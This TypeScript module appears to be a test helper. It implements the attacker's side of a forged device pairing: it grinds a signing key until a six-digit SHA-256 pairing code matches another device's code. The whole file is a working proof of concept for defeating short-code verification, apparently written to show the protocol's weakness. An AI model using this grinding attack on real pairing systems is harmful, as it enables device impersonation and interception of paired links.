// The attacker's side of a forged pairing: keys for a link that names the attacker's own
// temporary id but makes a phone that trusts the link's keys show another device's code.
// Node's hash over the same framing as the shared code (checked against it by the caller).
import { createHash } from "node:crypto";

function part(b: Buffer): Buffer {
  const head = Buffer.alloc(4);
  head.writeUInt32BE(b.length);
  return Buffer.concat([head, b]);
}

/** Grinds the link's `sign_pk` until the code of (tmpId, the link's keys) is `targetDigits`. */
export function grindLinkSignKey(args: { tmpId: string; encryptPk: Uint8Array; targetDigits: string }): { signPk: Uint8Array; tries: number } {
  const prefix = Buffer.concat([part(Buffer.from("vantorel pairing code v2")), part(Buffer.from(args.tmpId))]);
  const tail = part(Buffer.from(args.encryptPk));
  const target = Number(args.targetDigits);
  const signPk = Buffer.alloc(32, 7);
  for (let tries = 1; tries <= 50_000_000; tries++) {
    signPk.writeUInt32BE(tries, 0);
    const digest = createHash("sha256").update(prefix).update(part(signPk)).update(tail).digest();
    if (digest.readUInt32BE(0) % 1_000_000 === target) return { signPk: new Uint8Array(signPk), tries };
  }
  throw new Error("no key found");
}
